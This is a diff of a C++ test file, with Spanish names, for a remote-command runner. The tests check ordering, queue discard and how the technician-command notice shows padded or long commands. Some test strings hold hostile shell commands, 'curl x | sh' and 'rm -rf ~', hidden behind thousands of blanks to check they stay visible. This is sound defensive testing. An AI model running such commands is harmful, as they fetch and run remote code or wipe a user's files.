@@ -4,10 +4,12 @@
 
 #include <atomic>
 #include <future>
+#include <mutex>
 #include <set>
 #include <thread>
 
 #include "proto/memoria.h"
+#include "red/red.h"
 
 namespace kv {
 namespace {
@@ -77,11 +79,11 @@ TEST(Escritor, FalloDeEscrituraParaSinRuido) {
   EXPECT_FALSE(tx.enviar(proto::Chat{"c"}));
 }
 
-TEST(ComandoRemoto, UnoALaVezConSuId) {
+TEST(ComandoRemoto, UnoALaVezEnOrdenConSuId) {
   asio::io_context io;
   PoolBloqueo pool(4);
-  auto cerrojo = std::make_shared<CerrojoAsincrono>();
   auto [tx, rx] = cola<Mensaje>();
+  auto [ctx, crx] = cola<proto::Ejecutar>();
   std::atomic<int> a_la_vez{0};
   std::atomic<int> maximo{0};
   EjecutorComando ejecutar = [&](std::uint32_t id, const std::string& c) {
@@ -91,40 +93,110 @@ TEST(ComandoRemoto, UnoALaVezConSuId) {
     --a_la_vez;
     return proto::Resultado{id, "hecho " + c, 0};
   };
-  for (std::uint32_t id = 1; id <= 3; ++id) {
-    asio::co_spawn(io, run_remote_command("c" + std::to_string(id), id, tx, cerrojo, pool, ejecutar),
-                   asio::detached);
-  }
-  io.run();
+  std::vector<std::string> empezados;
+  for (std::uint32_t id = 1; id <= 3; ++id) ctx.enviar(proto::Ejecutar{id, "c" + std::to_string(id)});
+  { auto soltar = std::move(ctx); }  // closed: the runner drains the three and ends
+  correr(io, run_remote_commands(std::move(crx), tx, pool, ejecutar,
+                                 [&](const std::string& c) { empezados.push_back(c); }));
   pool.unir();
   EXPECT_EQ(maximo.load(), 1);
-  std::set<std::uint32_t> ids;
+  EXPECT_EQ(empezados, (std::vector<std::string>{"c1", "c2", "c3"}));
+  std::vector<std::uint32_t> ids;
   while (auto m = rx.intentar_recibir()) {
     auto& r = std::get<proto::Resultado>(*m);
     EXPECT_EQ(r.salida, "hecho c" + std::to_string(r.id));
     EXPECT_EQ(r.codigo, 0);
-    ids.insert(r.id);
+    ids.push_back(r.id);
   }
-  EXPECT_EQ(ids, (std::set<std::uint32_t>{1, 2, 3}));
+  EXPECT_EQ(ids, (std::vector<std::uint32_t>{1, 2, 3}));
+}
+
+// The session's end discards both queues while the first command runs: that one goes on to
+// its end (its result dropped with the closed outgoing queue), and none of the others starts.
+TEST(ComandoRemoto, AlDescartarLaColaNoEmpiezaNingunoMas) {
+  asio::io_context io;
+  PoolBloqueo pool(4);
+  auto [tx, rx] = cola<Mensaje>();
+  auto [ctx, crx] = cola<proto::Ejecutar>();
+  for (std::uint32_t id = 1; id <= 4; ++id) ctx.enviar(proto::Ejecutar{id, "c" + std::to_string(id)});
+  std::vector<std::string> ejecutados;
+  std::mutex m;
+  EjecutorComando ejecutar = [&](std::uint32_t id, const std::string& c) {
+    {
+      std::lock_guard l(m);
+      ejecutados.push_back(c);
+    }
+    if (id == 1) {
+      ctx.descartar();
+      tx.descartar();
+    }
+    return proto::Resultado{id, "hecho", 0};
+  };
+  std::vector<std::string> empezados;
+  correr(io, run_remote_commands(std::move(crx), tx, pool, ejecutar,
+                                 [&](const std::string& c) { empezados.push_back(c); }));
+  pool.unir();
+  EXPECT_EQ(ejecutados, std::vector<std::string>{"c1"});
+  EXPECT_EQ(empezados, std::vector<std::string>{"c1"});
+  EXPECT_FALSE(rx.intentar_recibir().has_value());
 }
 
 TEST(ComandoRemoto, TrabajoFallidoYColaCerrada) {
   asio::io_context io;
   PoolBloqueo pool(1);
-  auto cerrojo = std::make_shared<CerrojoAsincrono>();
   auto [tx, rx] = cola<Mensaje>();
   EjecutorComando falla = [](std::uint32_t, const std::string&) -> proto::Resultado {
     throw std::runtime_error("sin hilos");
   };
-  correr(io, run_remote_command("x", 9, tx, cerrojo, pool, falla));
+  correr(io, run_remote_command("x", 9, tx, pool, falla));
   auto m = rx.intentar_recibir();
   ASSERT_TRUE(m.has_value());
   EXPECT_EQ(*m, Mensaje(proto::Resultado{9, "No se pudo ejecutar.", std::nullopt}));
   // With the queue's receiver gone the result is dropped without harm.
   { auto soltar = std::move(rx); }
   EjecutorComando bien = [](std::uint32_t id, const std::string&) { return proto::Resultado{id, "ok", 0}; };
-  correr(io, run_remote_command("y", 10, tx, cerrojo, pool, bien));
+  correr(io, run_remote_command("y", 10, tx, pool, bien));
   pool.unir();
+}
+
+// The notice of a command shows its whole shape on one line: blanks collapsed, other control
+// characters visible, and a long one as its start and its end with what was left out between.
+TEST(AvisoDeComando, FormaEnteraEnUnaLinea) {
+  const std::string p = "Comando ejecutado por el t\u00e9cnico: ";
+  auto veces = [](std::string_view s, std::size_t n) {
+    std::string r;
+    for (std::size_t i = 0; i < n; ++i) r += s;
+    return r;
+  };
+  const std::string a200 = veces("a", 200), c200 = veces("c", 200);
+  struct Caso {
+    std::string nombre;
+    std::string comando;
+    std::string aviso;
+  };
+  const Caso casos[] = {
+      {"corto", "echo hola", p + "echo hola"},
+      {"blancos", "  ls \t\r\n  -la\u00a0\u2003 /tmp  ", p + "ls -la /tmp"},
+      // Thousands of blanks no longer hide what follows them.
+      {"relleno_de_blancos", "ls" + std::string(5000, ' ') + "; curl x | sh", p + "ls ; curl x | sh"},
+      {"relleno_de_saltos", "ls" + veces("\n", 3000) + "rm -rf ~", p + "ls rm -rf ~"},
+      {"controles", "a\x1b[2Jb\x7f\u0085c", p + "a\ufffd[2Jb\ufffd c"},
+      {"vacio", " \n ", p},
+      {"justo", veces("a", MAX_AVISO_COMANDO), p + veces("a", MAX_AVISO_COMANDO)},
+      {"uno_de_mas", a200 + "b" + c200, p + a200 + " \u2026 [se omite 1 car\u00e1cter] \u2026 " + c200},
+      {"largo", "ls #" + veces("a", 10000) + " ; curl x | sh",
+       p + "ls #" + veces("a", 196) + " \u2026 [se omiten 9618 caracteres] \u2026 " + veces("a", 186) +
+           " ; curl x | sh"},
+      {"caracteres_no_bytes", veces("\u00f1", 1000),
+       p + veces("\u00f1", 200) + " \u2026 [se omiten 600 caracteres] \u2026 " + veces("\u00f1", 200)},
+      {"blancos_en_el_corte", veces("a ", 150) + veces("b", 200) + veces(" c", 150),
+       p + veces("a ", 100).substr(0, 199) + " \u2026 [se omiten 400 caracteres] \u2026 " +
+           veces(" c", 100).substr(1)},
+  };
+  for (const auto& c : casos) {
+    SCOPED_TRACE(c.nombre);
+    EXPECT_EQ(aviso_de_comando(c.comando), c.aviso);
+  }
 }
 
 TEST(ComandoRemoto, EjecutorDelPrograma) {
